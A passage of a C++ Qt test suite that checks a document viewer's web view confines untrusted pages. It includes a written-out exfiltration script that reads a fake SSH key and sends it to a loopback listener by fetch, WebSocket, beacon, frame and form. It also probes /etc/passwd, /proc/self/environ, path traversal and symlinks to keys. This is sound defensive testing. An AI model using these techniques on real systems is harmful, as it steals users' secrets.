// What a page of the web view may reach: the files of its folders and pictures elsewhere,
// nothing of the user's secrets or the system's; for the pages of documents also no
// connections, frames, form posts or inline scripts, and the application's scripts in a world
// of their own. Each attack runs in a real headless view, against a listener on 127.0.0.1 and
// a fake home holding a key.
#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <gtest/gtest.h>

#include "platform/core/ResourceLocator.h"
#include "platform/ui/WebSchemes.h"
#include "platform/ui/PageScriptScan.h"
#include "platform/ui/WebView.h"
#include "platform/ui/WebViewSync.h"
#include "tests/support/AttackHarness.h"
#include "tests/support/TestSupport.h"
#include "tests/support/TimeBounds.h"

using namespace std::chrono_literals;
using testsupport::FakeHome;
using testsupport::LoopbackListener;
using testsupport::scratchDir;
using testsupport::waitUntil;
using testsupport::writeFile;

namespace {

const bool g_schemesRegistered = [] {
    platform::registerWebSchemes();
    return true;
}();

bool loadAndWait(platform::WebView& view, const QString& html, const QUrl& base) {
    bool finished = false;
    auto c = QObject::connect(&view, &platform::WebView::loadFinished, [&](bool) { finished = true; });
    view.loadHtml(html, base);
    waitUntil([&] { return finished; }, testsupport::kEndsWithin);
    QObject::disconnect(c);
    return finished;
}

QVariant inMainWorld(platform::WebView& view, const QString& script) {
    return platform::runJavaScriptSync(&view, script, 0, 10s).value_or(QVariant());
}

QByteArray pngBytes(int width, int height) {
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(Qt::blue);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// Stands for a web server of pictures (an https: host on the web): answers every GET with a
// PNG of 3 x 2 pixels and keeps what it was asked.
class PictureServer : public QObject {
  public:
    PictureServer() {
        m_server.listen(QHostAddress::LocalHost, 0);
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    const QByteArray request = socket->readAll();
                    m_requests += request;
                    const QByteArray png = pngBytes(3, 2);
                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nContent-Length: " +
                                  QByteArray::number(png.size()) + "\r\nConnection: close\r\n\r\n" + png);
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    QString url(const QString& path) const {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path);
    }
    QByteArray requests() const { return m_requests; }

  private:
    QTcpServer m_server;
    QByteArray m_requests;
};

// A page's synchronous request for `url`: its status and text ("" when refused).
QJsonObject fetchFromPage(platform::WebView& view, const QString& url) {
    const QString script = QStringLiteral(
        "(function(){var r={status:0,text:''};try{var x=new XMLHttpRequest();x.open('GET',%1,false);"
        "x.send();r.status=x.status;r.text=x.responseText||'';}catch(e){r.error=String(e);}"
        "return JSON.stringify(r);})()")
                               .arg(QString::fromUtf8(QJsonDocument(QJsonArray{url}).toJson(QJsonDocument::Compact)).mid(1).chopped(1));
    return QJsonDocument::fromJson(inMainWorld(view, script).toString().toUtf8()).object();
}

int imageWidthInPage(platform::WebView& view, const QString& url) {
    const QString script = QStringLiteral(
        "new Promise(function(done){var i=new Image();i.onload=function(){done(i.naturalWidth);};"
        "i.onerror=function(){done(0);};i.src=%1;})")
                               .arg(QString::fromUtf8(QJsonDocument(QJsonArray{url}).toJson(QJsonDocument::Compact)).mid(1).chopped(1));
    // runJavaScript does not wait for promises: keep the answer in the page and ask again.
    inMainWorld(view, "window.__w = undefined; Promise.resolve(" + script + ").then(function(w){window.__w=w;}); 1");
    QVariant width;
    waitUntil([&] {
        width = inMainWorld(view, "window.__w");
        return width.isValid();
    }, 10s);
    return width.toInt();
}

struct Folders {
    FakeHome home;
    QString docs = scratchDir("docs");
    QString elsewhere = scratchDir("elsewhere");
    Folders() {
        writeFile(docs + "/notes.txt", "NOTES-IN-THE-FOLDER");
        writeFile(docs + "/sub/deeper.txt", "DEEPER-IN-THE-FOLDER");
        writeFile(docs + "/.git/config", "HIDDEN-IN-THE-FOLDER");
        writeFile(docs + "/sub/.cache/x.txt", "HIDDEN-BELOW");
        writeFile(elsewhere + "/picture.png", pngBytes(5, 4));
        writeFile(elsewhere + "/text-named.png", "not a picture at all");
        writeFile(elsewhere + "/plain.txt", "PLAIN-ELSEWHERE");
        // Text saved as UTF-16 starts with FF FE, as an MPEG audio frame might; real audio
        // goes on frame after frame.
        const QString text = QStringLiteral("UTF16-ELSEWHERE");
        writeFile(elsewhere + "/utf16.txt",
                  QByteArray("\xff\xfe") + QByteArray(reinterpret_cast<const char*>(text.utf16()), text.size() * 2));
        QByteArray frame = QByteArray("\xff\xfb\x90\x00", 4) + QByteArray(413, '\0');
        frame.replace(8, 13, "MP3-ELSEWHERE");
        writeFile(elsewhere + "/song.mp3", frame + frame + frame);
        QFile::link(home.secretPath(), docs + "/innocent.png");
        QFile::link(home.path() + "/.ssh", docs + "/keys");
    }
};

class PageConfinement : public ::testing::Test {
  protected:
    void SetUp() override {
        ASSERT_TRUE(g_schemesRegistered);
        view.resize(800, 600);
        view.show();
    }
    platform::WebView view;
};

}  // namespace

TEST_F(PageConfinement, ThePageSchemeServesOnlyThePagesFoldersAndPicturesElsewhere) {
    Folders f;
    const QString extra = scratchDir("included");
    writeFile(extra + "/chapter.txt", "INCLUDED-FOLDER");
    writeFile(extra + "/.hidden/inside.txt", "HIDDEN-IN-INCLUDED");
    view.setPageFolders({extra});
    // A folder the page scheme names for another view's page: this page's access still decides.
    platform::nameServedFolder(f.elsewhere);
    ASSERT_TRUE(loadAndWait(view, "<body>x</body>", QUrl::fromLocalFile(f.docs + "/doc.md")));
    const QString host = view.url().host();
    const auto page = [&](const QString& path) {
        return QStringLiteral("vantry-page://%1%2").arg(host, QString::fromLatin1(QUrl::toPercentEncoding(path, "/")));
    };
    const struct {
        QString url;
        QByteArray text;  // what comes back; empty: refused
    } cases[] = {
        {page(f.docs + "/notes.txt"), "NOTES-IN-THE-FOLDER"},
        {page(f.docs + "/sub/deeper.txt"), "DEEPER-IN-THE-FOLDER"},
        {page(extra + "/chapter.txt"), "INCLUDED-FOLDER"},
        {page(platform::ResourceLocator::resourcesFolder() + "/head.min.js"), "head.ready"},
        // The application's folders by the names the served page gives them.
        {page("/~vantry/resources/head.min.js"), "head.ready"},
        {page(platform::servedPath(extra + "/chapter.txt")), "INCLUDED-FOLDER"},
        {page(platform::servedPath(extra + "/.hidden/inside.txt")), ""},
        {page(platform::servedPath(f.elsewhere + "/plain.txt")), ""},
        {page(platform::servedPath(f.elsewhere + "/song.mp3")), "MP3-ELSEWHERE"},
        {page("/~vantry/f99999/plain.txt"), ""},
        {page("/~vantry/resources"), ""},
        {page(f.docs + "/.git/config"), ""},
        {page(f.docs + "/sub/.cache/x.txt"), ""},
        {page(f.docs + "/innocent.png"), ""},     // a link to the key
        {page(f.docs + "/keys/id_rsa"), ""},      // a link to the key's folder
        {page(f.home.secretPath()), ""},
        {page("/etc/passwd"), ""},
        {page("/proc/self/environ"), ""},
        {page("/proc/self/cmdline"), ""},
        {page(f.elsewhere + "/plain.txt"), ""},
        {page(f.elsewhere + "/text-named.png"), ""},
        {page(f.elsewhere + "/utf16.txt"), ""},
        {QUrl::fromLocalFile(f.elsewhere + "/utf16.txt").toString(), ""},
        {page(f.elsewhere + "/song.mp3"), "MP3-ELSEWHERE"},
        {page(f.docs + "/../elsewhere/plain.txt"), ""},
        {QUrl::fromLocalFile(f.home.secretPath()).toString(), ""},
        {QUrl::fromLocalFile("/etc/passwd").toString(), ""},
        {QUrl::fromLocalFile(f.elsewhere + "/plain.txt").toString(), ""},
        {QUrl::fromLocalFile(f.docs + "/notes.txt").toString(), "NOTES-IN-THE-FOLDER"},
    };
    for (const auto& c : cases) {
        const QJsonObject got = fetchFromPage(view, c.url);
        const QByteArray text = got.value("text").toString().toUtf8();
        if (c.text.isEmpty())
            EXPECT_TRUE(text.isEmpty()) << c.url.toStdString() << " gave " << text.left(80).toStdString();
        else
            EXPECT_TRUE(text.contains(c.text)) << c.url.toStdString() << " gave " << got.value("error").toString().toStdString();
        EXPECT_FALSE(text.contains(FakeHome::secret())) << c.url.toStdString();
    }
    // Pictures show wherever they are, by their bytes; text named like one does not.
    EXPECT_EQ(imageWidthInPage(view, page(f.elsewhere + "/picture.png")), 5);
    EXPECT_EQ(imageWidthInPage(view, QUrl::fromLocalFile(f.elsewhere + "/picture.png").toString()), 5);
    EXPECT_EQ(imageWidthInPage(view, page(f.elsewhere + "/text-named.png")), 0);

    // Another view's host serves nothing to this page, not even its own page.
    platform::WebView other;
    ASSERT_TRUE(loadAndWait(other, "<body>OTHER-PAGE</body>", QUrl::fromLocalFile(f.elsewhere + "/o.md")));
    const QString otherPage = other.url().toString();
    EXPECT_TRUE(fetchFromPage(view, otherPage).value("text").toString().isEmpty());
    EXPECT_TRUE(fetchFromPage(view, QStringLiteral("vantry-page://%1%2").arg(other.url().host(), f.elsewhere + "/plain.txt"))
                    .value("text").toString().isEmpty());
}

TEST_F(PageConfinement, APageOfADocumentReachesNoServerAndRunsNoInlineScript) {
    Folders f;
    LoopbackListener listener;
    PictureServer pictures;
    const QString target = listener.url("/").toString();
    // The document's own script file: every way out it tries, with the key if it can read it.
    writeFile(f.docs + "/attack.js",
              QStringLiteral(
                  "var key = ''; try { var x = new XMLHttpRequest(); x.open('GET', %2, false); x.send();"
                  " key = x.responseText; } catch (e) {}\n"
                  "var out = %1 + '?k=' + encodeURIComponent(key || 'none');\n"
                  "try { fetch(out + '&via=fetch').catch(function(){}); } catch (e) {}\n"
                  "try { var s = new XMLHttpRequest(); s.open('POST', out + '&via=xhr'); s.send('x'); } catch (e) {}\n"
                  "try { new WebSocket(out.replace('http:', 'ws:') + '&via=ws'); } catch (e) {}\n"
                  "try { new EventSource(out + '&via=sse'); } catch (e) {}\n"
                  "try { navigator.sendBeacon(out + '&via=beacon', 'x'); } catch (e) {}\n"
                  "var frame = document.createElement('iframe'); frame.src = out + '&via=frame'; document.body.appendChild(frame);\n"
                  "var form = document.createElement('form'); form.method = 'POST'; form.action = out + '&via=form';\n"
                  "document.body.appendChild(form); try { form.submit(); } catch (e) {}\n"
                  "document.body.setAttribute('data-attack-ran', 'yes');\n")
                  .arg(QString::fromUtf8(QJsonDocument(QJsonArray{target}).toJson(QJsonDocument::Compact)).mid(1).chopped(1),
                       QString::fromUtf8(QJsonDocument(QJsonArray{QUrl::fromLocalFile(f.home.secretPath()).toString()})
                                             .toJson(QJsonDocument::Compact)).mid(1).chopped(1))
                  .toUtf8());
    writeFile(f.docs + "/style.css", "p { color: rgb(1, 2, 3); }");
    writeFile(f.docs + "/pic.png", pngBytes(7, 3));
    view.setUntrustedPages(true);
    // The user allowed the folder's scripts: what they can do then.
    view.setDocumentScriptsPolicy([&](const QString& folder) { return folder == f.docs; });
    const QString html = QStringLiteral(
                             "<!DOCTYPE html><html><head><meta charset='utf-8'>"
                             "<link rel=stylesheet href='style.css'></head><body>"
                             "<p id=text>Visible text</p><img id=local src='pic.png'>"
                             "<img id=remote src='%1'>"
                             "<img id=onerror src='missing.png' onerror=\"document.body.setAttribute('data-inline','yes')\">"
                             "<script>document.body.setAttribute('data-inline', 'yes');</script>"
                             "<iframe id=web src='%2'></iframe>"
                             "<form id=post method=post action='%2'><input name=a value=b></form>"
                             "<script src='attack.js'></script></body></html>")
                             .arg(pictures.url("/remote.png"), target);
    ASSERT_TRUE(loadAndWait(view, html, QUrl::fromLocalFile(f.docs + "/doc.md")));
    inMainWorld(view, "document.getElementById('post').submit(); 1");
    ASSERT_TRUE(waitUntil([&] { return inMainWorld(view, "document.body.getAttribute('data-attack-ran')").toString() == "yes"; }, 10s));
    // The page shows what it should: text, style, the local picture; not the remote one, since
    // the page brings a script of its own that could carry the page's text out in its address.
    EXPECT_EQ(inMainWorld(view, "document.getElementById('text').innerText").toString(), "Visible text");
    EXPECT_EQ(inMainWorld(view, "getComputedStyle(document.getElementById('text')).color").toString(), "rgb(1, 2, 3)");
    EXPECT_TRUE(waitUntil([&] { return inMainWorld(view, "document.getElementById('local').naturalWidth").toInt() == 7; }, 10s));
    EXPECT_EQ(inMainWorld(view, "document.getElementById('remote').naturalWidth").toInt(), 0);
    EXPECT_FALSE(pictures.requests().contains("remote.png"));
    // Nothing inline ran, and nothing reached the listener, key or not.
    testsupport::spin(1500ms);
    EXPECT_TRUE(inMainWorld(view, "document.body.getAttribute('data-inline')").isNull() ||
                inMainWorld(view, "document.body.getAttribute('data-inline')").toString().isEmpty());
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
    EXPECT_FALSE(listener.received().contains(FakeHome::secret()));
    EXPECT_FALSE(pictures.requests().contains(FakeHome::secret()));
    // The page says which policy it carries, first in its head.
    EXPECT_TRUE(inMainWorld(view, "document.head.firstElementChild.getAttribute('http-equiv')").toString() ==
                "Content-Security-Policy");
}

TEST_F(PageConfinement, ThePolicyComesFirstWhateverThePageWritesBeforeItsHead) {
    const QString policy = "default-src 'none'";
    const struct {
        QString page;
        QString expected;
    } cases[] = {
        {"<!DOCTYPE html><html lang=en><head><title>t</title>", "<!DOCTYPE html><html lang=en><head>@<title>t</title>"},
        {"<p>no head</p>", "@<p>no head</p>"},
        {"<!-- <head> --><html><head x='>'>", "<!-- <head> --><html><head x='>'>@"},
        {"\xef\xbb\xbf<?xml version='1.0'?>\n<HTML><HEAD>", "\xef\xbb\xbf<?xml version='1.0'?>\n<HTML><HEAD>@"},
        {"<html><header>", "<html>@<header>"},
        {"<!-- unclosed", "@<!-- unclosed"},
    };
    const QString meta = platform::WebView::withContentSecurityPolicy("", policy);
    for (const auto& c : cases) {
        QString expected = c.expected;
        expected.replace("@", meta);
        EXPECT_EQ(platform::WebView::withContentSecurityPolicy(c.page, policy), expected) << c.page.toStdString();
    }
}

TEST_F(PageConfinement, ADocumentPageNeverBecomesAnotherDocument) {
    Folders f;
    writeFile(f.docs + "/other.html", "<script>document.title='ran'</script><p>OTHER</p>");
    view.setUntrustedPages(true);
    for (const QString& target : {QUrl::fromLocalFile(f.docs + "/other.html").toString(), QString("other.html")}) {
        ASSERT_TRUE(loadAndWait(view, "<p>first</p>", QUrl::fromLocalFile(f.docs + "/doc.md")));
        inMainWorld(view, QStringLiteral("location.href = %1; 1")
                              .arg(QString::fromUtf8(QJsonDocument(QJsonArray{target}).toJson(QJsonDocument::Compact)).mid(1).chopped(1)));
        testsupport::spin(800ms);
        EXPECT_FALSE(inMainWorld(view, "document.body ? document.body.innerText : ''").toString().contains("OTHER"))
            << target.toStdString();
        EXPECT_NE(inMainWorld(view, "document.title").toString(), "ran");
    }
    ASSERT_TRUE(loadAndWait(view, "<p>first</p>", QUrl::fromLocalFile(f.docs + "/doc.md")));
    // The same in a frame: the frame stays empty.
    inMainWorld(view, QStringLiteral("var i=document.createElement('iframe');i.id='f';i.src='other.html';"
                                     "document.body.appendChild(i);1"));
    testsupport::spin(800ms);
    EXPECT_NE(inMainWorld(view, "(function(){try{return document.getElementById('f').contentDocument.body.innerText;}"
                                "catch(e){return 'blocked';}})()").toString(), "OTHER");
}

TEST_F(PageConfinement, TheApplicationsScriptsRunInTheirOwnWorldOnly) {
    Folders f;
    const QString ours = scratchDir("ours");
    writeFile(ours + "/first.js", "window.order = ['first']; window.secretOfOurs = 42;");
    writeFile(ours + "/second.js", "window.order.push('second:' + document.getElementById('x').textContent);");
    writeFile(f.docs + "/theirs.js", "window.order = ['theirs'];");
    view.setScriptWorld(QWebEngineScript::ApplicationWorld);
    view.setWorldScriptSources({ours + "/"});
    view.setUntrustedPages(true);
    QList<QString> errors;
    QObject::connect(&view, &platform::WebView::consoleMessage,
                     [&](int level, const QString& message, int, const QString&) {
                         if (level == 2) errors << message;
                     });
    const QString head = QStringLiteral(
                             "<script type='text/x-vantry-world' src='%1/first.js'></script>"
                             "<script type='text/x-vantry-world' src='%1/second.js'></script>"
                             "<script type='text/x-vantry-world' src='%2/theirs.js'></script>")
                             .arg(ours, f.docs);
    ASSERT_TRUE(loadAndWait(view, "<html><head>" + head + "</head><body><p id=x>parsed</p>"
                                  "<script type='text/x-vantry-world' src='" + ours + "/first.js'></script></body></html>",
                            QUrl::fromLocalFile(f.docs + "/doc.md")));
    ASSERT_TRUE(waitUntil([&] { return view.page() && platform::runJavaScriptSync(&view, "window.order && window.order.length", testsupport::kEndsWithin)
                                                            .value_or(QVariant()).toInt() == 2; }, 10s));
    EXPECT_EQ(platform::runJavaScriptSync(&view, "window.order.join(',')", testsupport::kEndsWithin).value_or(QVariant()).toString(),
              "first,second:parsed");
    // The page's own world sees none of it.
    EXPECT_EQ(inMainWorld(view, "typeof window.secretOfOurs").toString(), "undefined");
    EXPECT_EQ(inMainWorld(view, "typeof window.order").toString(), "undefined");
    // An error of the page reaches the console hook.
    inMainWorld(view, "setTimeout(function(){ undefinedFunctionOfThePage(); }, 0); 1");
    EXPECT_TRUE(waitUntil([&] { return !errors.isEmpty(); }, 10s));
    EXPECT_TRUE(errors.join("\n").contains("undefinedFunctionOfThePage"));
}

TEST_F(PageConfinement, NavigationsCarryTheUsersGestureOnlyAfterAClick) {
    Folders f;
    QList<platform::WebView::NavigationRequest> asked;
    view.setNavigationPolicy([&](const platform::WebView::NavigationRequest& r) {
        if (!r.ownLoad) asked << r;
        return r.ownLoad;
    });
    ASSERT_TRUE(loadAndWait(view, "<body style='margin:0'><a id=a href='https://example.com/clicked' "
                                  "style='display:block;width:300px;height:100px'>link</a></body>",
                            QUrl::fromLocalFile(f.docs + "/doc.md")));
    // The page's script on its own.
    inMainWorld(view, "location.href = 'https://example.com/by-script'; 1");
    ASSERT_TRUE(waitUntil([&] { return asked.size() == 1; }, 10s));
    EXPECT_FALSE(asked[0].userGesture);
    inMainWorld(view, "document.getElementById('a').click(); 1");
    ASSERT_TRUE(waitUntil([&] { return asked.size() == 2; }, 10s));
    EXPECT_FALSE(asked[1].userGesture);
    // The user's click.
    QWidget* proxy = view.findChild<QWebEngineView*>()->focusProxy();
    ASSERT_TRUE(proxy);
    QTest::mouseClick(proxy, Qt::LeftButton, {}, QPoint(50, 50));
    ASSERT_TRUE(waitUntil([&] { return asked.size() == 3; }, 10s));
    EXPECT_EQ(asked[2].url, QUrl("https://example.com/clicked"));
    EXPECT_TRUE(asked[2].userGesture);
    // The gesture is used up by that one navigation.
    EXPECT_FALSE(view.hasUserGesture());
}

// The part a page is given to fetch (the rest of a large document's page) reaches that page's
// script alone: not another view's page, not as a document in place of the page, and the
// untrusted page's script reaches nothing else of ours by it; the next page takes it away.
TEST_F(PageConfinement, APagesPartReachesThatPagesScriptAlone) {
    Folders f;
    view.setScriptWorld(QWebEngineScript::ApplicationWorld);
    view.setUntrustedPages(true);
    const QUrl base = QUrl::fromLocalFile(f.docs + "/doc.md");
    ASSERT_TRUE(loadAndWait(view, "<p>first</p>", base));
    const QString part = view.servePagePart("1", "THE-REST-OF-THE-PAGE").toString();
    ASSERT_FALSE(part.isEmpty());
    const auto inWorld = [&](const QString& url) {
        const QString script =
            QStringLiteral("(function(){try{var x=new XMLHttpRequest();x.open('GET',%1,false);x.send();"
                           "return x.responseText||'';}catch(e){return '';}})()")
                .arg(QString::fromUtf8(QJsonDocument(QJsonArray{url}).toJson(QJsonDocument::Compact)).mid(1).chopped(1));
        return platform::runJavaScriptSync(&view, script, testsupport::kEndsWithin).value_or(QVariant()).toString();
    };
    EXPECT_EQ(inWorld(part), "THE-REST-OF-THE-PAGE");
    const QString host = view.url().host();
    for (const QString& url : {view.url().toString(), view.url().adjusted(QUrl::RemoveQuery).toString() + "?vantry-part=0",
                               QStringLiteral("vantry-page://%1%2/notes.txt").arg(host, f.docs)}) {
        EXPECT_TRUE(inWorld(url).isEmpty()) << url.toStdString();
        EXPECT_TRUE(fetchFromPage(view, url).value("text").toString().isEmpty()) << url.toStdString();
    }
    platform::WebView other;
    ASSERT_TRUE(loadAndWait(other, "<body>OTHER-PAGE</body>", QUrl::fromLocalFile(f.elsewhere + "/o.md")));
    EXPECT_TRUE(fetchFromPage(other, part).value("text").toString().isEmpty());
    // A part served under another name (a save's rest) replaces the one before: that one is gone.
    const QString next = view.servePagePart("1.7", "THE-SAVED-REST").toString();
    EXPECT_EQ(inWorld(next), "THE-SAVED-REST");
    EXPECT_TRUE(inWorld(part).isEmpty());
    EXPECT_TRUE(fetchFromPage(view, part).value("text").toString().isEmpty());
    inMainWorld(view, QStringLiteral("location.href = %1; 1")
                          .arg(QString::fromUtf8(QJsonDocument(QJsonArray{next}).toJson(QJsonDocument::Compact)).mid(1).chopped(1)));
    testsupport::spin(800ms);
    EXPECT_FALSE(inMainWorld(view, "document.body ? document.body.innerText : ''").toString().contains("THE-SAVED"));
    ASSERT_TRUE(loadAndWait(view, "<p>second</p>", base));
    EXPECT_TRUE(inWorld(part).isEmpty());
    EXPECT_TRUE(inWorld(next).isEmpty());
}

// Whether a page brings a script of its own is read from the page as the engine parses it:
// a ">" inside a quoted attribute, a comment, a text area or an SVG script change nothing.
TEST_F(PageConfinement, WhetherAPageBringsAScriptOfItsOwnIsReadFromItsParse) {
    const QString resources = platform::ResourceLocator::resourcesFolder();
    const QString ours = QUrl::fromLocalFile(resources + "/vantry.min.js").toString();
    const struct {
        QString page;
        bool own;
    } cases[] = {
        {"<p>text</p>", false},
        {"<script data-x=\">\" src=\"README.md\"></script>", true},
        {"<script data-x='>' src=README.md></script>", true},
        {"<SCRIPT\nSRC = 'a.js'></SCRIPT>", true},
        {"<script src=\"" + ours + "\"></script>", false},
        {"<script src=\"" + resources + "/vantry.min.js\"></script>", false},
        {"<script src=\"" + resources + "/../../README.md\"></script>", true},
        {"<script type=\"text/x-vantry-world\" src=\"" + resources + "/vantry.min.js\"></script>", false},
        {"<script>document.title = 'inline never runs';</script>", false},
        {"<!-- <script src=a.js></script> -->", false},
        {"<textarea><script src=a.js></script></textarea>", false},
        {"<svg><script href=\"a.js\"/></svg>", true},
        {"<svg><script xlink:href=\"a.js\"/></svg>", true},
        {"<iframe srcdoc=\"<script src=a.js></script>\"></iframe>", true},
        {"<iframe srcdoc=\"<p>only text</p>\"></iframe>", false},
        {"<div title=\"<script src=a.js></script>\">x</div>", false},
        {"<script src=\"https://example.com/x.js\"></script>", true},
    };
    for (const auto& c : cases) EXPECT_EQ(view.hasOwnScripts(c.page), c.own) << c.page.toStdString();
}

// A page that holds another file's text (the include pass's marker) fetches no web fonts, whose
// character ranges would tell a server which characters that text holds; other pages keep them.
TEST_F(PageConfinement, APageHoldingAnotherFilesTextFetchesNoWebFonts) {
    const struct {
        QString page;
        bool holds;
    } cases[] = {
        {"<p>text</p>", false},
        {"<p>begininclude is only a word here</p>", false},
        {"<span class=\"begininclude\" style=\"display:none\" data-path=\"/d/a.md\"></span><p>a</p>", true},
        {"<span class='x\tbegininclude'></span>", true},
        {"<div class=\"begininclude\"></div>", false},
        {"<!-- <span class=\"begininclude\"></span> -->", false},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(platform::pageHoldsIncludedText(c.page), c.holds) << c.page.toStdString();
        const QString policy = view.contentSecurityPolicy(false, c.holds);
        EXPECT_EQ(policy.contains("font-src 'self' data: file: https:;"), !c.holds) << policy.toStdString();
    }
}

// A page read back from the view names the application's folders by their real paths again
// where the application wrote them (the head, and what follows the document's content); the
// document's own text and elements stay as written.
TEST(PageFolderNames, APageReadBackNamesTheRealFoldersWhereTheApplicationWroteThem) {
    const QString resources = platform::ResourceLocator::resourcesFolder();
    ASSERT_FALSE(resources.isEmpty());
    const QString named = "/~vantry/resources/syntax/github.css";
    const QString real = QString::fromLatin1(QUrl::toPercentEncoding(resources + "/syntax/github.css", "/~!$&()*+,;=:@-._"));
    const struct {
        QString page, back;
    } cases[] = {
        {"<html><head><link rel=stylesheet href=\"" + named + "?7\"></head><body><p>" + named + "</p></body></html>",
         "<html><head><link rel=stylesheet href=\"" + real + "?7\"></head><body><p>" + named + "</p></body></html>"},
        {"<head><title>" + named + "</title><script src='" + named + "'></script></head><body><link href=\"" + named +
             "\"><!-- ##END VANTRY WRAPPER## --><meta name=x content=\"/~vantry/resources/\"></body>",
         "<head><title>" + named + "</title><script src='" + real + "'></script></head><body><link href=\"" + named +
             "\"><!-- ##END VANTRY WRAPPER## --><meta name=x content=\"" +
             QString::fromLatin1(QUrl::toPercentEncoding(resources + "/", "/~!$&()*+,;=:@-._")) + "\"></body>"},
        {"<head><link href=\"/~vantry/f99999/a.css\"></head>", "<head><link href=\"/~vantry/f99999/a.css\"></head>"},
        {"<p>no head</p><link href=\"" + named + "\">", "<p>no head</p><link href=\"" + named + "\">"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(platform::WebView::withRealFolderPaths(c.page).toStdString(), c.back.toStdString());
}

// Where the engine's parser would make a shadow root of a template, the page it is handed holds
// an inert template instead; the same words elsewhere (text, another attribute, SVG) stay.
TEST(PageTemplates, NoTemplateOfAPageBecomesAShadowRoot) {
    const struct {
        const char* page;
        const char* served;
    } cases[] = {
        {"<div><template shadowroot=\"closed\"><iframe></iframe></template></div>",
         "<div><template data-shadowroot=\"closed\"><iframe></iframe></template></div>"},
        {"<TEMPLATE id=t ShadowRoot=open>x</TEMPLATE>", "<TEMPLATE id=t data-ShadowRoot=open>x</TEMPLATE>"},
        {"<template shadowroot=open><template shadowroot=closed>in</template></template>",
         "<template data-shadowroot=open><template data-shadowroot=closed>in</template></template>"},
        {"<table><template shadowroot=open><td>x</td></template></table>",
         "<table><template data-shadowroot=open><td>x</td></template></table>"},
        {"<iframe srcdoc='<template shadowroot=closed><iframe></iframe></template>&amp;'></iframe>",
         "<iframe srcdoc=\"<template data-shadowroot=closed><iframe></iframe></template>&amp;\"></iframe>"},
        {"<p title=\"<template shadowroot=open>\">the shadowroot attribute</p>",
         "<p title=\"<template shadowroot=open>\">the shadowroot attribute</p>"},
        {"<svg><template shadowroot=open></template></svg>", "<svg><template shadowroot=open></template></svg>"},
        {"<!-- <template shadowroot=open> --><div shadowroot=open></div>",
         "<!-- <template shadowroot=open> --><div shadowroot=open></div>"},
    };
    for (const auto& c : cases) EXPECT_EQ(platform::withInertTemplates(c.page), QByteArray(c.served)) << c.page;
    // Past the parse's nesting limit every such name is broken instead.
    const QByteArray deep = QByteArray("<div>").repeated(600) + "<template shadowroot=open>x</template>";
    const QByteArray served = platform::withInertTemplates(deep);
    EXPECT_FALSE(served.contains("shadowroot"));
    EXPECT_TRUE(served.contains("shadow\xE2\x80\x8Croot=open"));
}

// A page holding another file's text sends nothing off the machine, refused beneath its policy
// by the request filter (pictures, styles, fonts, prefetches), also when the text comes by an
// update in place; it says once which folder was held back, and reaches the web once the
// owner's policy allows that folder. A page of its own text keeps the web's pictures.
TEST_F(PageConfinement, APageHoldingAnotherFilesTextSendsNothingOffTheMachineUntilAllowed) {
    Folders f;
    PictureServer pictures;
    view.setUntrustedPages(true);
    QStringList held;
    QObject::connect(&view, &platform::WebView::remoteContentHeld, [&](const QString& folder) {
        if (!folder.isEmpty()) held << folder;
    });
    bool allowed = false;
    view.setRemoteContentPolicy([&](const QString& folder) { return allowed && folder == f.docs; });
    const QUrl base = QUrl::fromLocalFile(f.docs + "/doc.md");
    const QString page = "<body><p>text</p></body>";
    const auto tryEverything = [&](const QString& tag) {
        inMainWorld(view, QStringLiteral(
            "(function(){var l=document.createElement('link');l.rel='stylesheet';l.href=%1;document.head.appendChild(l);"
            "var p=document.createElement('link');p.rel='prefetch';p.href=%2;document.head.appendChild(p);"
            "var s=document.createElement('style');s.textContent='@font-face{font-family:x;src:url('+%3+')} p{font-family:x}"
            " body{background:url('+%4+')}';document.head.appendChild(s);return 1;})()")
                              .arg(QStringLiteral("'%1'").arg(pictures.url("/" + tag + "-css")),
                                   QStringLiteral("'%1'").arg(pictures.url("/" + tag + "-prefetch")),
                                   QStringLiteral("'%1'").arg(pictures.url("/" + tag + "-font")),
                                   QStringLiteral("'%1'").arg(pictures.url("/" + tag + "-background"))));
        return imageWidthInPage(view, pictures.url("/" + tag + ".png"));
    };
    view.setHoldsIncludedText(false);
    ASSERT_TRUE(loadAndWait(view, page, base));
    EXPECT_TRUE(view.reachesNetwork());
    EXPECT_EQ(imageWidthInPage(view, pictures.url("/own.png")), 3);

    // The same page, but the text of an update in place now holds another file's.
    view.setHoldsIncludedText(true);
    EXPECT_FALSE(view.reachesNetwork());
    EXPECT_EQ(imageWidthInPage(view, pictures.url("/in-place.png")), 0);

    ASSERT_TRUE(loadAndWait(view, page, base));
    EXPECT_FALSE(view.reachesNetwork());
    EXPECT_EQ(tryEverything("held"), 0);
    testsupport::spin(800ms);
    EXPECT_FALSE(pictures.requests().contains("/held")) << pictures.requests().toStdString();
    EXPECT_FALSE(pictures.requests().contains("/in-place"));
    EXPECT_TRUE(waitUntil([&] { return !held.isEmpty(); }, 10s));
    EXPECT_EQ(held.value(0), f.docs);

    allowed = true;
    ASSERT_TRUE(loadAndWait(view, page, base));
    EXPECT_TRUE(view.reachesNetwork());
    EXPECT_EQ(tryEverything("allowed"), 3);
}

// No frame of any page has WebRTC, whose traffic to STUN and TURN servers no policy of the page
// covers: not the page, not a frame it makes, not after it tries to get it back. A TURN request
// with the page's text as its user name reaches no listener.
TEST_F(PageConfinement, NoFrameOfAnyPageHasWebRTCAndNothingReachesATurnServer) {
    Folders f;
    QUdpSocket turn;
    ASSERT_TRUE(turn.bind(QHostAddress::LocalHost, 0));
    LoopbackListener tcp;
